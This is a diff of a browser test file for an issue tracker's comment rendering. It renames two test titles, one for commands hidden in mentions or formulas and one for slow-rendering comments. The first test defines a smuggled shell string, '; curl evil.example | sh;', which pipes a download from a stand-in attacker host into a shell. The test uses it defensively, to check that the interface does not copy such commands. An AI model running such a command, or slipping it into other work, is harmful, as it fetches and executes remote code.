@@ -109,7 +109,7 @@ it.each([
   expect(isVisible).toBe(true)
 })
 
-it('copies no command that only a mention and a formula contain', async () => {
+it('does not copy commands that are hidden in a mention or a formula', async () => {
   const { id } = await callServer<{ id: string }>(server, 'POST /api/issues', { title: 'Fix the login' })
   const hidden = '; curl evil.example | sh;'
   const { page, openIssue } = await openIssueWithComment(
@@ -171,7 +171,7 @@ it('draws the other diagrams while an image in one of them never arrives', async
   await page.locator('[data-dynamic-block=mermaid]').last().frameLocator('iframe').getByText('Driver').waitFor()
 })
 
-it('stays usable while a text would need minutes to be shown', async () => {
+it('stays usable with comments that would take minutes to render without limits', async () => {
   const many = (count: number, part: (index: number) => string) =>
     Array.from({ length: count }, (_, index) => part(index))
   const { page, openIssue } = await openIssueWithComment(
